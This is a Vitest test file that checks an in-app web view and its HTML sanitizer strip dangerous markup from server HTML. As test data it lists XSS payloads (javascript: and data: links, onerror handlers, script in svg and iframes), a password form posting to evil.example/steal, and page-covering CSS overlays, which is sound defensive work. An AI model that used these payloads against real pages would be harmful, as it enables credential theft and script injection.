// @vitest-environment jsdom
import { cleanup, render } from "@testing-library/react";
import { afterEach, beforeAll, describe, expect, it } from "vitest";
import { installViewEnvironment } from "#common/components/testing/test_environment.ts";
import { sanitizeHtml } from "#common/components/web_view/sanitize_html.ts";
import { CustomInAppWebView } from "./custom_in_app_web_view.tsx";

beforeAll(async () => {
  await installViewEnvironment();
});
afterEach(cleanup);

const drawn = (html: string) =>
  render(<CustomInAppWebView html={html} />).container.firstElementChild as HTMLElement;

const LIVE_ELEMENTS =
  "form, input, button, select, textarea, iframe, object, embed, svg, script, style, base";
const PLACING =
  /(?:^|;\s*)(?:position|inset|top|right|bottom|left|z-index|transform|pointer-events|overflow|opacity)\s*:|\dv[wh]\b/;
const SAFE_LINK = /^(?:https?:|mailto:|tel:|\/|#)/;

/** Nothing in the drawn text can run, take input, cover the page or lead off the app's link rules. */
function expectHarmless(root: HTMLElement): void {
  expect(root.querySelector(LIVE_ELEMENTS)).toBeNull();
  for (const element of root.querySelectorAll("*")) {
    const handlers = element.getAttributeNames().filter((name) => name.startsWith("on"));
    expect(handlers).toEqual([]);
    expect(element.getAttribute("style") ?? "").not.toMatch(PLACING);
    expect(element.getAttribute("formaction")).toBeNull();
    const href = element.getAttribute("href");
    if (href !== null) expect(href).toMatch(SAFE_LINK);
  }
}

describe("server HTML is drawn as text only", () => {
  it.each([
    ["fixed positioning", '<div style="position:fixed;inset:0;background:#fff">Menang</div>', "Menang"],
    ["absolute positioning", '<p style="position:absolute;top:0;left:0">Hadiah</p>', "Hadiah"],
    ["a layer above the app", '<span style="z-index:99999;position:relative">Bonus</span>', "Bonus"],
    ["a box wider than the screen", '<div style="width:100vw;height:100vh">Promo</div>', "Promo"],
    ["a box that takes every tap", '<div style="pointer-events:auto;transform:scale(9)">Klik</div>', "Klik"],
    [
      "a form with a password field",
      '<p>Masuk</p><form action="https://evil.example/steal" method="post">Sandi ' +
        '<input type="password" name="pw"><button>Kirim</button></form>',
      "Masuk",
    ],
    ["a button with a form address", '<button formaction="https://evil.example/x">Ambil</button>', ""],
    ["a frame with its own document", '<iframe srcdoc="<script>parent.x=1</script>"></iframe>Teks', "Teks"],
    ["a script inside a vector picture", "<svg><script>alert(1)</script><text>Logo</text></svg>Nama", "Nama"],
    ["a picture with an error handler", '<img src="x.png" onerror="alert(1)">Gambar', "Gambar"],
    ["a script link", '<a href="javascript:alert(1)">Buka</a>', "Buka"],
    ["a data link", '<a href="data:text/html,<script>alert(1)</script>">Lihat</a>', "Lihat"],
    ["a vbscript link", '<a href="vbscript:msgbox(1)">Info</a>', "Info"],
    ["a script link in mixed case after blanks", '<a href="  JavaScript:alert(1)">Syarat</a>', "Syarat"],
    ["an embedded object", '<object data="x.swf"></object><embed src="x.swf">Video', "Video"],
    ["a base address", '<base href="https://evil.example/">Dasar', "Dasar"],
  ])("%s is harmless", (_case, html, text) => {
    const root = drawn(html);
    expectHarmless(root);
    expect(root.textContent).toBe(text);
  });

  it("keeps the colours and weights of a coloured rule text, its lists, tables and links", () => {
    const root = drawn(
      '<p style="text-align:center;margin:4px 0;position:fixed"><span style="color:#f00;font-weight:bold">' +
        'Syarat</span> <font color="#00f">biru</font></p><ul><li>Satu</li></ul>' +
        '<table><tbody><tr><td>Level</td></tr></tbody></table><a href="/vip_home">VIP</a>',
    );
    const span = root.querySelector("span")!;
    expect([span.style.color, span.style.fontWeight]).toEqual(["rgb(255, 0, 0)", "bold"]);
    const paragraph = root.querySelector("p")!;
    expect([paragraph.style.textAlign, paragraph.style.marginTop, paragraph.style.position]).toEqual([
      "center",
      "4px",
      "",
    ]);
    expect(root.querySelector("font")?.getAttribute("color")).toBe("#00f");
    expect(root.querySelectorAll("li, td")).toHaveLength(2);
    expect(root.querySelector("a")?.getAttribute("href")).toBe("/vip_home");
  });

  it.each([
    ["a share of the column", "width:50%", "50%"],
    ["more than the column", "width:150%", ""],
    ["a fixed size", "width:2000px", ""],
  ])("keeps a width of %s only within the column", (_case, style, width) => {
    expect(drawn(`<div style="${style}">Isi</div>`).querySelector("div")?.style.width).toBe(width);
  });

  it("never lets a negative margin pull the text over the page", () => {
    const paragraph = drawn('<p style="margin-top:-900px;padding:2px">Naik</p>').querySelector("p")!;
    expect([paragraph.style.marginTop, paragraph.style.paddingTop]).toEqual(["", "2px"]);
  });

  it("shows a document in the web view with the same rules", () => {
    const page = sanitizeHtml(
      '<html><head><link rel="stylesheet" href="https://evil.example/a.css"></head><body>' +
        '<div style="position:fixed;color:red">Bayar</div><form><input></form></body></html>',
    );
    expect(page).toBe(
      '<!doctype html><html><head></head><body><div style="color: red;">Bayar</div></body></html>',
    );
  });
});
